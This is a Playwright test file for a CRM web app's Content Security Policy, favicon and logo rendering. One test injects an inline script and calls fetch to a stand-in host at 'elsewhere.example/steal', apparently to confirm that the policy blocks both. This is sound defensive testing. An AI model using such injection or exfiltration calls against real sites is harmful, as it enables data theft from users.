/*
 * Checks what the page may load and run, and that its images arrive as intended. Listeners gather
 * policy reports and missing files while a page loads, and the tests read those lists once the
 * page has settled. One test expects them empty after a normal sign-in, another provokes refusals
 * on purpose, and the last two look at the icon and the logo's pixels.
 */
import { expect, test, type Page } from '@playwright/test';
import { API_PORT } from '../playwright.config';

const standIn = `http://127.0.0.1:${API_PORT}`;
const demo = { email: 'demo@velkcrm.com', password: 'demo1234' };

/** Everything the page reports about its policy, and every request of the page that failed or was refused. */
function watch(page: Page) {
  // Both arrays are filled by the listeners after this returns, so it has to be called before the
  // page is opened, or early reports are lost.
  const violations: string[] = [];
  const missing: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  page.on('response', (r) => {
    if (r.status() === 404 && new URL(r.url()).port !== String(API_PORT)) missing.push(r.url());
  });
  return { violations, missing };
}

test.beforeEach(async ({ page, request }) => {
  await request.post(`${standIn}/__control/reset`);
  // Runs before the page's own scripts on each load, so the key is already stored when the app
  // first reads it.
  await page.addInitScript(() => localStorage.setItem('CapacitorStorage.onboardKey', 'true'));
});

test('the page runs under its policy: a sign-in and the dashboard load with no violation and no missing file', async ({
  page,
}) => {
  const seen = watch(page);
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain(`connect-src 'self' ${standIn}`);
  await page.getByLabel('Email').fill(demo.email);
  await page.getByLabel('Password', { exact: true }).fill(demo.password);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await expect(page.locator('.navigator')).toHaveAttribute('data-route', '/dashboard_screen');
  // Lets late requests finish before the lists are read.
  await page.waitForLoadState('networkidle');
  expect(seen.violations).toEqual([]);
  expect(seen.missing).toEqual([]);
});

test('the policy refuses a script the page did not ship and a request to another server', async ({ page }) => {
  const seen = watch(page);
  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Sign In' })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    // An inline script runs as soon as it is attached, so the flag can be read without waiting.
    inline.textContent = 'window.__inlineRan = true';
    document.head.append(inline);
    // Any failed fetch ends as "refused", so the count of policy reports below is what ties the
    // failure to the policy.
    let fetched = 'sent';
    try {
      await fetch('https://elsewhere.example/steal');
    } catch {
      fetched = 'refused';
    }
    return { inlineRan: (window as { __inlineRan?: boolean }).__inlineRan === true, fetched };
  });
  expect(outcome).toEqual({ inlineRan: false, fetched: 'refused' });
  // One report for the script and one for the request; a browser may add more.
  expect(seen.violations.length).toBeGreaterThanOrEqual(2);
});

test('the page has its icon', async ({ page, request }) => {
  await page.goto('/');
  const href = await page.locator('link[rel="icon"]').getAttribute('href');
  const icon = await request.get(new URL(href ?? '', page.url()).href);
  expect(icon.status()).toBe(200);
  expect(icon.headers()['content-type']).toBe('image/png');
});

test('the logo tinted white on sign-in still shows its mark: the V is cut out of it', async ({ page }) => {
  await page.goto('/');
  await expect(page.locator('.navigator')).toHaveAttribute('data-route', '/login_screen');
  const logo = page.locator('.page-frame[data-route="/login_screen"]').getByRole('img', { name: 'VelkCRM' });
  await expect(logo).toBeVisible();
  // The tint turns every painted pixel white: only what the picture leaves transparent shows the mark.
  const probe = await logo.evaluate(async (img: HTMLImageElement) => {
    // The natural size is known only once the image has loaded, and the canvas takes that size so
    // the points below match the picture's own pixels.
    await img.decode();
    const canvas = document.createElement('canvas');
    canvas.width = img.naturalWidth;
    canvas.height = img.naturalHeight;
    const ctx = canvas.getContext('2d') as CanvasRenderingContext2D;
    ctx.filter = getComputedStyle(img).filter;
    ctx.drawImage(img, 0, 0);
    const at = (x: number, y: number) => [...ctx.getImageData(x, y, 1, 1).data];
    // The picture is 600 by 180: the mark's square spans 10..150, its V runs from (46,58) down to (80,124).
    return { filter: ctx.filter, square: at(25, 140), v: at(63, 91), vertex: at(80, 118) };
  });
  expect(probe.filter).toContain('invert');
  // Four numbers per point: red, green, blue and alpha. (25,140) is in the square but off the V
  // and must be solid white; (63,91) is the midpoint of the V's stroke from (46,58) to (80,124)
  // and must have alpha 0.
  expect(probe.square).toEqual([255, 255, 255, 255]);
  expect(probe.v[3]).toBe(0);
  expect(probe.vertex[3]).toBe(0);
  await page.screenshot({ path: test.info().outputPath('sign-in-logo.png') });
});
